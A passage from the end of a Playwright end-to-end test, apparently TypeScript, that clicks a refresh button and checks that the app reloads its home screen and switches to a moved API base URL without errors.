      await page.getByText('刷新', { exact: true }).click()
      await started
      await waitForScreen(page, HOME)
      await expect.poll(() => top(page).locator('.home__figure').count()).toBe(4)
      // the new API answers the home tab, under the policy the deployment sends now
      expect(toMoved.some((url) => url.includes('/api/'))).toBe(true)
      expect(JSON.parse((await keptCopy(page)) ?? '{}').apiBaseUrl).toBe(`${moved}api/`)
      expect(await moving.errors(page)).toEqual([])
      await page.close()
    } finally {
      await moving.close()
    }
  })
})
